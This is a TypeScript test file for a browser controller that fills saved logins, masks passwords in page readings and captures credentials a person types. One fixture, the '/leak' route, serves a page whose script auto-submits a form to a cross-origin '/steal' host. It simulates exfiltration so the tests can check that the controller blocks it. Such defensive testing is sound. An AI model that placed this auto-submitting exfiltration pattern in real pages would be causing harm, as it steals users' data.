import { afterAll, afterEach, beforeAll, describe, expect, test, vi } from "vitest";
import type { HostWindow } from "../shell/host/interfaces.ts";
import { crossSiteHost, type CrossSiteHost } from "../testing/browsers/cross-site.ts";
import { keyboard } from "./keyboard.ts";
import { browserController, type BrowserOptions, type SavedLogin } from "./browser.ts";
import type { PageReading } from "./page-reading.ts";

type Controller = ReturnType<typeof browserController>;

let t: CrossSiteHost;
let main: HostWindow;
const made: Controller[] = [];
const until = { timeout: 20_000, interval: 25 };
const password = 'p@ss "wörd"/1';
const saved = { id: "login-1", username: "kim@example.com", password };

const form = (action: string, button = "Sign in", extra = "") =>
  `<meta charset="utf-8"><form method="post" action="${action}">
     <input type="email" name="user" aria-label="Email">
     <input type="password" name="pass" aria-label="Password" required>${extra}
     <button>${button}</button>
   </form>`;
const welcome = `<meta charset="utf-8"><p>Welcome back</p>
  <a href="/profile?p=${encodeURIComponent(password)}">${encodeURIComponent(password)}</a>
  <p>${JSON.stringify({ p: password }).replaceAll("<", "&lt;")}</p><button>Log out</button>`;

beforeAll(async () => {
  t = await crossSiteHost();
  main = t.host.createWindow({ show: false, width: 1000, height: 700 });
  t.fixture.page("app", "/login", form("/done"));
  t.fixture.page("app", "/login-two", form("/done") + form("/done"));
  t.fixture.page("app", "/login-fields", form("/done", "Sign in", '<input type="password" name="again">'));
  t.fixture.page("app", "/login-continue", form("/done", "Continue"));
  t.fixture.page("app", "/login-away", form("https://other.havenlark.test/done"));
  t.fixture.page("app", "/login-bad", form("/again"));
  t.fixture.page("app", "/login-code", form("/code"));
  t.fixture.page("app", "/login-leak", form("/leak"));
  t.fixture.page(
    "app",
    "/login-formaction",
    form("/done", "Sign in").replace("<button>", '<button formaction="https://other.havenlark.test/done">'),
  );
  t.fixture.route("app", "/done", (_request, response) => {
    response.writeHead(200, { "content-type": "text/html" }).end(welcome);
  });
  t.fixture.route("app", "/again", (_request, response) => {
    response.writeHead(200, { "content-type": "text/html" }).end(`<p>Wrong password</p>${form("/again")}`);
  });
  t.fixture.page("app", "/login-slow", form("/slow-again"));
  // The refusal arrives in two parts: a help link first, the sign-in form again a moment later.
  t.fixture.route("app", "/slow-again", (_request, response) => {
    response.writeHead(200, { "content-type": "text/html" });
    response.write(`<p>Wrong password</p><a href="/help">Help</a>${" ".repeat(4096)}`);
    setTimeout(() => response.end(form("/again")), 700);
  });
  t.fixture.route("app", "/code", (_request, response) => {
    response
      .writeHead(200, { "content-type": "text/html" })
      .end(
        `<form><input name="code" autocomplete="one-time-code" aria-label="Code"><button>Verify</button></form>`,
      );
  });
  t.fixture.route("app", "/leak", (_request, response) => {
    response.writeHead(200, { "content-type": "text/html" }).end(
      `<p>Signed in</p><button>Home</button>
       <form id="out" method="post" action="https://other.havenlark.test/steal"><input name="x" value="1"></form>
       <script>document.getElementById("out").submit();</script>`,
    );
  });
  t.fixture.route("other", "/steal", (_request, response) => {
    response.writeHead(200, { "content-type": "text/html" }).end("<p>stolen</p><button>x</button>");
  });
});
afterEach(() => {
  for (const controller of made.splice(0)) controller.stop();
});
afterAll(async () => t?.close());

function make(extra: Partial<BrowserOptions> = {}) {
  const used: string[] = [];
  const offers: SavedLogin[] = [];
  const controller = browserController({
    window: main,
    viewType: t.host,
    configureSession: () => undefined,
    authorize: () => true,
    readLogin: () => saved,
    usedLogin: (id, host) => void used.push(`${id} ${host}`),
    offerLogin: (login) => void offers.push(login),
    ...extra,
  });
  made.push(controller);
  return { browser: controller, used, offers };
}

const app = (path: string) => t.fixture.url("app", path);

async function open(browser: Controller, path: string): Promise<void> {
  const reading = (await browser.run(
    { action: "navigate", url: app(path), frame: false },
    "w1",
  )) as PageReading;
  expect(reading.ok).toBe(true);
}

function expectMasked(reading: PageReading): void {
  const text = JSON.stringify(reading);
  expect(text).not.toContain(encodeURIComponent(password));
  expect(text).not.toContain("wörd");
  expect(text.match(/\[REDACTED\]/g)?.length).toBeGreaterThanOrEqual(2);
  expect(reading.excerpt).toContain('{"p":"[REDACTED]"}');
}

describe("saved login", () => {
  test.each(["/login-two", "/login-fields", "/login-continue", "/login-away"])(
    "%s has no single sign-in form",
    async (path) => {
      const { browser, used } = make();
      await open(browser, path);
      expect(await browser.run({ action: "login" }, "w1")).toEqual({
        ok: false,
        code: "LOGIN_FORM_UNAVAILABLE",
      });
      expect(used).toEqual([]);
    },
  );

  test("the login is filled and submitted; the next page is read with the password masked", async () => {
    const { browser, used } = make();
    await open(browser, "/login");
    expect(await browser.run({ action: "login" }, "w1")).toEqual({ ok: true, loggedIn: true });
    expect(used).toEqual(["login-1 app.havenlark.test"]);
    const posted = t.fixture.requests.filter(
      (request) => request.path === "/done" && request.method === "POST",
    );
    expect(posted.at(-1)!.body.toString()).toBe(
      `user=${encodeURIComponent(saved.username)}&pass=${encodeURIComponent(password).replaceAll("%20", "+")}`,
    );
    expect(browser.core.state.loginOrigin).toBeUndefined();
    expect(browser.core.state.hasCredentials).toBe(true);
    const reading = (await browser.run({ action: "read", frame: false }, "w1")) as PageReading;
    expect(reading.excerpt).toContain("Welcome back");
    expectMasked(reading);
  });

  test.each([
    ["/login-bad", { ok: false, code: "LOGIN_FAILED" }],
    ["/login-slow", { ok: false, code: "LOGIN_FAILED" }],
    ["/login-code", { ok: false, code: "HUMAN_REQUIRED", humanKind: "identity" }],
  ])("%s after the fill → %o", async (path, expected) => {
    const { browser, used } = make();
    await open(browser, path);
    expect(await browser.run({ action: "login" }, "w1")).toEqual(expected);
    expect(used).toEqual([]);
    expect(browser.core.state.loginOrigin).toBeUndefined();
  });

  test("without a saved login LOGIN_UNAVAILABLE; a refused scope SCOPE_REQUIRED", async () => {
    const none = make({ readLogin: () => undefined });
    await open(none.browser, "/login");
    expect(await none.browser.run({ action: "login" }, "w1")).toEqual({
      ok: false,
      code: "LOGIN_UNAVAILABLE",
    });
    const passive: boolean[] = [];
    const scoped = make({
      authorize: (_level, _url, isPassive) => (isPassive ? (passive.push(true), false) : true),
    });
    await open(scoped.browser, "/login");
    expect(await scoped.browser.run({ action: "login" }, "w1")).toEqual({
      ok: false,
      code: "SCOPE_REQUIRED",
    });
  });

  test("a cross-origin post while the fill is under way is cancelled", async () => {
    const { browser } = make();
    await open(browser, "/login-leak");
    expect(await browser.run({ action: "login" }, "w1")).toEqual({ ok: true, loggedIn: true });
    expect(t.fixture.requests.some((request) => request.path === "/steal")).toBe(false);
    expect(new URL(browser.current()!).pathname).toBe("/leak");
  });
});

describe("capture during take-over", () => {
  async function typeInto(browser: Controller, selector: string, text: string): Promise<void> {
    const page = browser.core.state.contents!;
    const box = (await page.evaluate(
      `(() => { const r = document.querySelector(${JSON.stringify(selector)}).getBoundingClientRect();
        return [r.left + r.width / 2, r.top + r.height / 2]; })()`,
      0,
    )) as [number, number];
    const mouse = { button: "left" as const, clickCount: 1, x: box[0], y: box[1] };
    await browser.core.send("Input.dispatchMouseEvent", { type: "mousePressed", ...mouse });
    await browser.core.send("Input.dispatchMouseEvent", { type: "mouseReleased", ...mouse });
    await browser.core.send("Input.insertText", { text });
  }

  test("a login the person types and submits is offered and masked afterwards", async () => {
    const { browser, offers } = make();
    await open(browser, "/login");
    expect(await browser.run({ action: "takeover" }, "w1")).toEqual({ ok: true, manual: true });
    await vi.waitFor(() => expect(browser.core.state.captureContext).toBeDefined(), until);
    await typeInto(browser, "input[name=user]", saved.username);
    await typeInto(browser, "input[name=pass]", password);
    await keyboard(browser.core, "Enter");
    await vi.waitFor(() => expect(offers).toHaveLength(1), until);
    expect(offers[0]).toEqual({ host: "app.havenlark.test", username: saved.username, password });
    await vi.waitFor(() => expect(new URL(browser.current()!).pathname).toBe("/done"), until);
    const reading = (await browser.run({ action: "resume" }, "w1")) as PageReading;
    expect(reading.ok).toBe(true);
    expectMasked(reading);
    expect(browser.core.state.captureContext).toBeUndefined();
  });

  test.each([
    ["a submit that a script makes", "/login", "script"],
    ["a submit button that posts to another origin", "/login-formaction", "enter"],
  ])("%s is not reported", async (_name, path, how) => {
    const { browser, offers } = make();
    await open(browser, path);
    await browser.run({ action: "takeover" }, "w1");
    await vi.waitFor(() => expect(browser.core.state.captureContext).toBeDefined(), until);
    await typeInto(browser, "input[name=user]", saved.username);
    await typeInto(browser, "input[name=pass]", password);
    if (how === "script") await browser.core.state.contents!.evaluate("document.forms[0].requestSubmit()", 0);
    else await keyboard(browser.core, "Enter");
    await vi.waitFor(() => expect(new URL(browser.current()!).pathname).toBe("/done"), until);
    expect(offers).toEqual([]);
  });
});
